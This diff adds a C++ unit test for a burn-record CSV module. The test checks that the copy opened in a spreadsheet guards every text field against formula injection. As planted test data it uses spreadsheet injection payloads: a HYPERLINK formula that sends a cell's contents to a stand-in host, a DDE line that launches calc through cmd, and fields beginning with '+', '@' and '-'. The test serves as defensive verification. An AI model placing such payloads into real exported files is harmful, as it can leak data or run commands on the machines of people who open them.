@@ -563,6 +563,67 @@ TEST(BurnRecord, ALineForARecordThatAnotherProgramHoldsWaitsBesideItAndGoesInLat
 }
 #endif
 
+// The copy that opens in the spreadsheet is written field by field as the record's writer
+// writes, whatever the shared record holds: a line that another hand wrote into it without the
+// guard reaches the spreadsheet with every text field guarded, and reads back the same; a line
+// that is no record stays, as one guarded field.
+TEST(BurnRecord, TheCopyForTheSpreadsheetGuardsEveryField) {
+  test::ScratchFolder folder;
+  const std::string path = folder.Path("burns-x.csv");
+  Append(path, Example(0));
+  BurnRecord planted = Example(2);
+  planted.serial = R"(=HYPERLINK("http://example.invalid/?"&A1,"SN"))";
+  planted.note = "+cmd";
+  planted.user = "@SUM(A1)";
+  planted.hexPath = "-2";
+  // As a line put into the file by hand: its text fields as they are, quoted only for CSV.
+  std::string raw;
+  for (const RecordColumn& column : RecordColumns()) {
+    std::string field = column.get(planted);
+    const bool quoted = field.find_first_of(",\"") != std::string::npos;
+    size_t at = 0;
+    while ((at = field.find('"', at)) != std::string::npos) {
+      field.insert(at, 1, '"');
+      at += 2;
+    }
+    if (!raw.empty())
+      raw += ',';
+    if (quoted) {
+      raw += '"';
+      raw += field;
+      raw += '"';
+    } else {
+      raw += field;
+    }
+  }
+  const std::string notARecord = "=cmd|' /C calc'!A0";
+  test::WriteBytes(path, test::ReadBytes(path) + raw + "\r\n" + notARecord + "\r\n");
+  ASSERT_NE(test::ReadBytes(path).find(",\"=HYPERLINK("), std::string::npos);
+
+  std::string error;
+  const std::optional<std::string> copy = CopyRecordForViewing(path, error);
+  ASSERT_TRUE(copy) << error;
+  const std::string bytes = test::ReadBytes(*copy);
+  std::filesystem::remove(test::FsPath(*copy));
+  const std::vector<std::string> lines = LinesOf(bytes);
+  ASSERT_EQ(lines.size(), 4u) << bytes;
+  EXPECT_EQ(lines[0], RecordHeader());
+  for (size_t i = 1; i < lines.size(); ++i) {
+    const std::vector<std::string> fields =
+        SplitCsvLine(std::string_view(lines[i]).substr(0, lines[i].size() - 2)).value();
+    for (const std::string& field : fields) {
+      EXPECT_TRUE(field.empty() || std::string_view("=+-@\t").find(field[0]) == std::string::npos)
+          << "line " << i << ": " << field;
+    }
+  }
+  EXPECT_EQ(lines[3], "'" + notARecord + "\r\n");
+  BurnRecord read;
+  ASSERT_EQ(ReadRecordLine(std::string_view(lines[2]).substr(0, lines[2].size() - 2), read),
+            LineKind::kRecord);
+  read.chain.clear();
+  EXPECT_EQ(read, planted);
+}
+
 TEST(RecordLocation, TheSettingsFileAsPeopleSaveIt) {
   test::ScratchFolder folder;
   const std::string program = folder.Path("program") + platform::kPathSeparator;
